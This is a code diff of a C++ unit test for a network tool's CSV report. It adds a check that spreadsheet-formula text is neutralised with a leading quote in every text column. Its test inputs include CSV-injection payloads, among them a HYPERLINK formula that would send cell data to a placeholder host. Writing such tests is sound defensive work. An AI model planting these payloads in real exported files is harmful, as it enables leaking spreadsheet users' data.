@@ -201,15 +201,58 @@ TEST(ReportCsv, FieldsWithSeparatorsQuotesOrLineBreaksAreQuoted) {
       {" x ", " x "},
       {"", ""},
   };
+  // In the message column, which holds the text as it is (a host name is
+  // shown without its line breaks).
   for (const Case& c : cases) {
     report::Summary summary;
     Hop hop;
     hop.Hop = 1;
-    hop.HopName = c.held;
+    hop.HopMessage = c.held;
     summary.Hops = {hop};
     EXPECT_EQ(report::CsvReport(report::RunDescription{}, summary),
-              "hop,address,name,sent,received,lost,min,max,avg,message\r\n1,," + c.written + ",0,0,0,0,0,0,\r\n")
+              "hop,address,name,sent,received,lost,min,max,avg,message\r\n1,,,0,0,0,0,0,0," + c.written + "\r\n")
         << c.held;
+  }
+}
+
+// Text that a spreadsheet would run as a formula, in every text column (a
+// hop's name and message, the AS name), starts with a single quote; numbers
+// and harmless texts stay as they are. (A host name loses a carriage return
+// before that, as every output shows it.)
+TEST(ReportCsv, TextThatASpreadsheetWouldRunIsGuarded) {
+  struct Case {
+    std::string held, written, name;
+  } cases[] = {
+      {"=HYPERLINK(\"http://x/\"&A1)", "\"'=HYPERLINK(\"\"http://x/\"\"&A1)\"", ""},
+      {"+1", "'+1", ""},
+      {"-Reserved AS-", "'-Reserved AS-", ""},
+      {"@SUM(A1)", "'@SUM(A1)", ""},
+      {"\tcmd", "'\tcmd", ""},
+      {"\rcmd", "\"'\rcmd\"", "cmd"},
+      {"=a,b", "\"'=a,b\"", ""},
+      {"a=b-c", "a=b-c", ""},
+      {"'quoted", "'quoted", ""},
+      {"gw.test", "gw.test", ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.held);
+    report::RunDescription run;
+    run.asZone = "as.test";
+    report::Summary summary;
+    Hop hop;
+    hop.Hop = 1;
+    hop.HopName = c.held;
+    hop.HopMessage = c.held;
+    asinfo::AsAnswer owner;
+    owner.kind = asinfo::AsAnswer::Kind::Found;
+    owner.asns = {64500};
+    owner.name = c.held;
+    hop.As = owner;
+    summary.Hops = {hop};
+    EXPECT_EQ(report::CsvReport(run, summary),
+              "hop,address,name,sent,received,lost,min,max,avg,message,asn,as_name,prefix,country\r\n1,," +
+                  (c.name.empty() ? c.written : c.name) + ",0,0,0,0,0,0," + c.written + ",64500," + c.written +
+                  ",,\r\n");
   }
 }
 
